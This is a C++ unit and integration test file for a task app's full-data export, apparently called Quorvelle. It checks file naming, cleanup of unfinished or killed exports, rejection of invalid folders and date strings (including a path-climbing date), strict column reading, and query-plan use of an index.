      {"Site.md", "Site"},     {"Site (2).md", "Site"},     {"A-B.md", "A/B"},       {"A-B (2).md", "A:B"},
      {"site (3).md", "site"}, {"Site -2-.md", "Site (2)"}, {"Site (4).md", "Site"},
  };
  for (const auto& [file, name] : files)
    EXPECT_EQ(file_text(md / file), "# " + std::string(name) + "\n\nEscopo: personal\n") << file;
  // Exactly seven files for seven projects: none was overwritten, and none is left over.
  EXPECT_EQ(std::distance(fs::directory_iterator(md), fs::directory_iterator()), 7);
}

// A file that cannot be written ends the export there, and what it wrote goes: an export that
// did not finish leaves nothing in the chosen folder.
TEST_F(FullExport, AFileThatCannotBeWrittenEndsTheExportAndLeavesNothing) {
  seed_projects();
  // The slash in the table's name makes its CSV path lead into a folder `b` that does not exist,
  // so opening the file fails in the middle of an export. The message names only the last part,
  // `x.csv`.
  exec("CREATE TABLE \"b/x\" (v TEXT)");
  Answer a = run();
  EXPECT_FALSE(a.ok);
  EXPECT_EQ(a.text, "não deu para gravar x.csv na exportação: o arquivo ou a pasta não existe");
  // The files written before the failure are gone as well, along with their folder, and no export
  // is logged.
  EXPECT_TRUE(fs::is_empty(out));
  EXPECT_EQ(audit("export.all"), "");
}

// What a killed export left is removed by the next export into the same folder; the folder of one
// still being built (its lock held) stays, as does everything that is not an unfinished export.
TEST_F(FullExport, ANewExportRemovesOnlyUnfinishedExportsNobodyBuilds) {
  const std::string prefix = ".quorvelle-exportacao-incompleta-";
  // Both names have the shape of an unfinished export, the prefix and 16 hex digits. What sets
  // them apart below is only the lock.
  const std::string dead = prefix + "0123456789abcdef", alive = prefix + "fedcba9876543210";
  for (const std::string& name : {dead, alive}) {
    fs::create_directories(out / name / "csv");
    std::ofstream(out / name / "csv" / "tasks.csv") << "meio";
  }
  // Three things that must survive: a file with a fitting name, a folder with the prefix but no
  // hex digits after it, and a finished export of another day.
  std::ofstream(out / (prefix + "00000000000000aa")) << "um arquivo";
  fs::create_directories(out / (prefix + "do-usuario"));
  fs::create_directories(out / "quorvelle-exportacao-2025-03-09");
  // A flock belongs to the open file description, not to the process. The command opens the folder
  // for itself, so this lock keeps it out even though both run in the same process.
  const int held = ::open((out / alive).c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  ASSERT_GE(held, 0);
  ASSERT_EQ(::flock(held, LOCK_EX), 0);
  Answer a = run();
  ASSERT_TRUE(a.ok) << a.text;
  ::close(held);
  std::vector<std::string> left;
  for (const auto& e : fs::directory_iterator(out)) left.push_back(e.path().filename().string());
  std::sort(left.begin(), left.end());
  // Only `dead` is missing. Directory order is not defined, so the names were sorted first; a dot
  // sorts before letters, which puts the hidden entries ahead.
  EXPECT_EQ(left, (std::vector<std::string>{prefix + "00000000000000aa", prefix + "do-usuario", alive,
                                            "quorvelle-exportacao-2025-03-09", "quorvelle-exportacao-2025-03-10"}));
}

TEST_F(FullExport, RefusalsWriteNothing) {
  const fs::path gone = dir / "sumiu", file = dir / "arquivo";
  fs::create_directory(gone);
  std::ofstream(file) << "x";
  // The folder comes from a function, so the dialog is asked when a case runs and not while the
  // table is built. The case of the removed folder needs that: it gets its grant first and deletes
  // the folder afterwards.
  struct Case {
    const char* name;
    std::function<std::string()> dir;
    std::string day, want;
  } cases[] = {
      {"never granted", [&] { return out.string(); }, "2025-03-10", std::string(dialog_path_refusal)},
      {"removed since",
       [&] {
         std::string granted = folder_picked(gone);
         fs::remove(gone);
         return granted;
       },
       "2025-03-10", "escolha uma pasta que exista"},
      {"a file", [&] { return folder_picked(file); }, "2025-03-10", "escolha uma pasta que exista"},
      {"a day that climbs out", [&] { return folder_picked(out); }, "/../../fora", "data no formato AAAA-MM-DD"},
      {"a day of another shape", [&] { return folder_picked(out); }, "10/03/2025", "data no formato AAAA-MM-DD"},
  };
  for (auto& c : cases) {
    Answer a = send_json("extras_export_all", Json{{"dir", c.dir()}, {"day", c.day}});
    EXPECT_FALSE(a.ok) << c.name;
    EXPECT_EQ(a.text, c.want) << c.name;
  }
  EXPECT_TRUE(fs::is_empty(out));
  // The day becomes part of the folder's name. Taken as it is, `/../../fora` would climb out of
  // the destination and land here, beside it.
  EXPECT_FALSE(fs::exists(dir / "fora"));
  // The command does not create a missing destination again, even one that was granted.
  EXPECT_FALSE(fs::exists(gone));
  EXPECT_EQ(audit("export.all"), "");
}

TEST_F(FullExport, AllHundredNamesTakenIsRefused) {
  fs::create_directory(out / "quorvelle-exportacao-2025-03-10");
  // With the plain name and the numbers 1 to 99, all hundred names are taken. The command then
  // gives up rather than counting on without end.
  for (int n = 1; n < 100; ++n) fs::create_directory(out / ("quorvelle-exportacao-2025-03-10-" + std::to_string(n)));
  Answer a = run();
  EXPECT_EQ(a.text, "pasta de exportação já existe");
  // A plain file holds a name just as a folder does, so the next export moves on to `-1` and
  // leaves the file alone.
  std::ofstream(out / "quorvelle-exportacao-2025-03-11") << "um arquivo também ocupa o nome";
  Answer b = run("2025-03-11");
  ASSERT_TRUE(b.ok) << b.text;
  EXPECT_EQ((*json_parse(b.text))["folder"], (out / "quorvelle-exportacao-2025-03-11-1").string());
}

TEST_F(DataOut, AColumnOfAnotherStorageClassEndsTheExportWithItsName) {
  // SQLite keeps a blob as a blob even in a text column, so this name cannot be read as text. The
  // export stops and says which column it was; the index counts from zero in the query's own
  // column list.
  insert("INSERT INTO projects (id, scope, name) VALUES (1, 'personal', X'41')");
  const fs::path out = dir / "destino";
  fs::create_directory(out);
  Answer a = send_json("extras_export_all", Json{{"dir", folder_picked(out)}, {"day", "2025-03-10"}});
  EXPECT_FALSE(a.ok);
  EXPECT_EQ(a.text, "Invalid column type blob at index: 1, name: name");
  EXPECT_EQ(audit("export.all"), "");

  // The same holds for the calendar: a task title stored as a blob ends the command before a file
  // appears under the chosen name.
  insert("INSERT INTO tasks (project_id, title, due, ord) VALUES (1, X'42', '2025-03-10', 1)");
  const fs::path file = dir / "agenda.ics";
  Answer ics = send_json("extras_ics_save", Json{{"path", picked(file, "ics")}, {"stamp", "20250310T143005Z"}});
  EXPECT_FALSE(ics.ok);
  EXPECT_EQ(ics.text, "Invalid column type blob at index: 1, name: title");
  EXPECT_FALSE(fs::exists(file));
}

// A task whose values do not read strictly is not taken from the export's own pass: its column is
// read again, and the export ends with the column's name, leaving nothing behind.
TEST_F(DataOut, ATaskOfTheMarkdownThatDoesNotReadEndsTheExportWithItsColumn) {
  insert("INSERT INTO projects (id, scope, name) VALUES (0, 'personal', 'Antes')");
  insert("INSERT INTO projects (id, scope, name) VALUES (1, 'personal', 'P')");
  insert("INSERT INTO board_columns (id, project_id, name, ord) VALUES (5, 1, 'A fazer', 1)");
  // A task that reads well stands before the faulty one in the same column, so the export has
  // started on this column's tasks when it meets the error.
  insert("INSERT INTO tasks (id, project_id, column_id, title, ord) VALUES (1, 1, 5, 'Boa', 1)");
  struct Case {
    const char* name;
    const char* update;
    const char* want;
  } cases[] = {
      {"a title of another class", "UPDATE tasks SET title = X'42' WHERE id = 2",
       "Invalid column type blob at index: 0, name: title"},
      {"notes that are not UTF-8", "UPDATE tasks SET title = 'T', notes = CAST(X'41FF' AS TEXT) WHERE id = 2",
       "invalid UTF-8 text at index: 2, name: notes"},
  };
  for (const auto& c : cases) {
    // Builds task 2 anew for each case and then spoils it, so the second case does not inherit the
    // blob title of the first. On the first round there is nothing to delete.
    exec("DELETE FROM tasks WHERE id = 2");
    insert("INSERT INTO tasks (id, project_id, column_id, title, ord) VALUES (2, 1, 5, 'x', 2)");
    exec(c.update);
    // `c` is a reference into the array, so the difference of addresses is the case's index. Each
    // case gets a folder of its own, and the emptiness check below speaks for that case alone.
    const fs::path out = dir / ("destino-" + std::to_string(&c - cases));
    fs::create_directory(out);
    Answer a = send_json("extras_export_all", Json{{"dir", folder_picked(out)}, {"day", "2025-03-10"}});
    EXPECT_FALSE(a.ok) << c.name;
    // Reading for the Markdown is strict: the octet FF in the notes is an error here, while the
    // table dump replaces such an octet with U+FFFD.
    EXPECT_EQ(a.text, c.want) << c.name;
    EXPECT_TRUE(fs::is_empty(out)) << c.name;
  }
  EXPECT_EQ(audit("export.all"), "");
}

// Tasks are found by their ids whether these are close together or far apart.
TEST_F(FullExport, TheMarkdownFindsTasksOfDenseAndSparseIds) {
  insert("INSERT INTO projects (id, scope, name) VALUES (1, 'personal', 'P')");
  insert("INSERT INTO board_columns (id, project_id, name, ord) VALUES (5, 1, 'A fazer', 1)");
  // The first pair is adjacent, and the second has a gap of nine trillion and an id beyond 32
  // bits. A table indexed directly by id would work for the first and run out of memory on the
  // second.
  for (const char* ids : {"2, 3", "2, 9000000000000"}) {
    exec("DELETE FROM tasks");
    // Cuts the list by position: the first id is one digit, and the second starts after the comma
    // and the space. A first id of two digits would break this.
    const std::string list = ids, first = list.substr(0, 1), second = list.substr(3);
    // The lower id has the higher order, so the expected text shows the tasks sorted by their
    // order and not by id.
    insert("INSERT INTO tasks (id, project_id, column_id, title, ord) VALUES (" + first + ", 1, 5, 'Segunda', 2)");
    insert("INSERT INTO tasks (id, project_id, column_id, title, ord) VALUES (" + second + ", 1, 5, 'Primeira', 1)");
    Answer a = run();
    ASSERT_TRUE(a.ok) << a.text;
    // The second round exports into the same destination and gets a numbered folder, so the path
    // is read from the answer.
    const fs::path folder((*json_parse(a.text))["folder"].get<std::string>());
    EXPECT_EQ(file_text(folder / "markdown" / "P.md"),
              "# P\n\nEscopo: personal\n\n## A fazer\n\n- Primeira\n- Segunda\n")
        << ids;
  }
}

TEST_F(DataOut, TheTasksOfAColumnAreFoundThroughTheirIndex) {
  // The ids of a column's tasks come from the index alone; their values, when read again, through it.
  struct Case {
    const char* sql;
    const char* plan;
  } cases[] = {
      {"SELECT id FROM tasks WHERE project_id = ?1 AND column_id = ?2 ORDER BY ord, id",
       "USING COVERING INDEX tasks_project (project_id=? AND column_id=?)"},
      {"SELECT title, due, notes FROM tasks WHERE project_id = ?1 AND column_id = ?2 ORDER BY ord, id",
       "USING INDEX tasks_project (project_id=? AND column_id=?)"},
  };
  for (const auto& c : cases) {
    // EXPLAIN QUERY PLAN does not run the query but returns one row per step, with the step's
    // description in column 3. Parameters can stay unbound for it.
    Stmt plan(conn(), std::string("EXPLAIN QUERY PLAN ") + c.sql);
    ASSERT_TRUE(plan.ok()) << plan.error();
    std::string steps;
    while (plan.step()) steps += plan.text(3) + "\n";
    EXPECT_NE(steps.find(c.plan), std::string::npos) << steps;
    // A temporary B-tree would mean that SQLite sorts the rows itself. Its absence shows that the
    // index already delivers them by order and id.
    EXPECT_EQ(steps.find("TEMP B-TREE"), std::string::npos) << steps;
  }
}

// The real executable in test mode: the scripted picker grants the folder the export then uses.
struct ExportDoor : KeyringHome {};

TEST_F(ExportDoor, WithoutAWindowTheCaptureOpensNothingAndAnswersNull) {
  // Runs without a terminal conversation: one call, a clean exit and the answer `null` stand for
  // having no window to open.
  Outcome r = shell(std::string(QUORVELLE_BIN) + " call extras_capture_open");
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "null\n");
}

TEST_F(ExportDoor, ReplExportsIntoTheScriptedFolder) {
  const fs::path queue = home / "picker.json", out = home / "destino";
  fs::create_directory(out);
  // The picker file has to exist before the program starts, as the first command asks for a folder
  // straight away.
  std::ofstream(queue) << json_write(Json::array({out.string()}));
  // Both commands go to one process, because the grant from the first is kept in memory and would
  // be lost between two calls. Removing both display variables keeps the program from reaching a
  // real screen.
  Outcome r = shell("env -u DISPLAY -u WAYLAND_DISPLAY QUORVELLE_TEST_PICKER='" + queue.string() + "' " +
                        QUORVELLE_BIN + " --test-mode repl",
                    "{\"cmd\":\"pick_folder\",\"args\":{\"title\":\"a\"}}\n"
                    "{\"cmd\":\"extras_export_all\",\"args\":{\"dir\":\"" +
                        out.string() + "\",\"day\":\"2025-03-10\"}}\n");
  EXPECT_EQ(r.status, 0) << r.err;
  const fs::path folder = out / "quorvelle-exportacao-2025-03-10";
  // The repl answers with one line per command, in order: first the folder that was picked, then
  // the export's own answer.
  EXPECT_TRUE(r.out.starts_with("{\"ok\":\"" + out.string() + "\"}\n{\"ok\":{\"folder\":\"" + folder.string() + "\""))
      << r.out;
  EXPECT_TRUE(fs::exists(folder / "quorvelle.json"));
  EXPECT_TRUE(fs::exists(folder / "LEIA-ME.txt"));
}

// An export killed outright (kill -9) at any moment, in the middle of a file, between files, or
// with every file written: no folder ever stands under an export's name until it is whole, and the
// next export removes what the killed ones left.
TEST(ExportKilled, LeavesNoFolderUnderAnExportsNameAndTheNextExportRemovesWhatItLeft) {
  SyncBox box;
  box.start("Escritorio");
  box.spaced = false;
  box.ok("app_mode");
  // Long task notes: files of several megabytes, written in many pieces.
  box.exec("INSERT INTO projects (id, scope, name) VALUES (1, 'personal', 'Grande')");
  // The recursive query counts from 1 to 20000. Each note is 200 random octets in hex, so 400
  // characters, which makes about 8 MB of notes in each file that holds the table.
  box.exec(
      "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 20000) "
      "INSERT INTO tasks (project_id, title, ord, notes) SELECT 1, 'Tarefa ' || i, i, hex(randomblob(200)) FROM n");
  const fs::path out = box.home / "destino", picker = box.home / "picker.json";
  fs::create_directory(out);
  // Runs one export in a process of its own, killed at the named point, or left to finish when the
  // name is empty. The picker file is written anew each time, so each process finds an answer for
  // its folder request.
  auto exported = [&](const std::string& kill_at) {
    std::ofstream(picker, std::ios::trunc) << Json::array({out.string()}).dump();
    const std::string env = kill_at.empty() ? "" : "QUORVELLE_TEST_KILL_AT='" + kill_at + "' ";
    return box.shell("env -u DISPLAY -u WAYLAND_DISPLAY " + env + "QUORVELLE_TEST_PICKER='" + picker.string() + "' " +
                         QUORVELLE_BIN + " --test-mode repl",
                     "{\"cmd\":\"pick_folder\",\"args\":{\"title\":\"a\"}}\n"
                     "{\"cmd\":\"extras_export_all\",\"args\":{\"dir\":\"" +
                         out.string() + "\",\"day\":\"2025-03-10\"}}\n");
  };
  auto names = [&] {
    std::vector<std::string> found;
    for (const auto& e : fs::directory_iterator(out)) found.push_back(e.path().filename().string());
    return found;
  };
  for (const char* kill_at : {"export-piece-written#1", "export-piece-written#7", "export-file-written#1",
                              "export-file-written#40", "export-built"}) {
    Outcome r = exported(kill_at);
    // The export's answer carries a `folder` member, so its absence shows that the process ended
    // before it could answer. Without this check a kill point that is never reached would go
    // unnoticed.
    EXPECT_EQ(r.out.find("folder"), std::string::npos) << kill_at << ": not killed: " << r.out;
    const auto found = names();
    // Something must have been left behind, otherwise the kill came before any work and the check
    // on the names would pass over an empty list.
    EXPECT_FALSE(found.empty()) << kill_at << ": killed before it began";
    for (const auto& name : found)
      EXPECT_TRUE(name.starts_with(".quorvelle-exportacao-incompleta-")) << kill_at << ": left " << name;
  }
  Outcome r = exported("");
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_NE(r.out.find("\"rows\":"), std::string::npos) << r.out;
  // One export that runs to its end leaves its own folder and nothing else, hidden leftovers
  // included.
  EXPECT_EQ(names(), std::vector<std::string>{"quorvelle-exportacao-2025-03-10"});
  const std::string tasks = file_text(out / "quorvelle-exportacao-2025-03-10" / "csv" / "tasks.csv");
  // One line for the header and 20000 for the tasks. Titles and hex notes hold no line breaks, so
  // counting them counts the rows, and a file cut short would come out lower.
  EXPECT_EQ(std::count(tasks.begin(), tasks.end(), '\n'), 20001);
}

}  // namespace
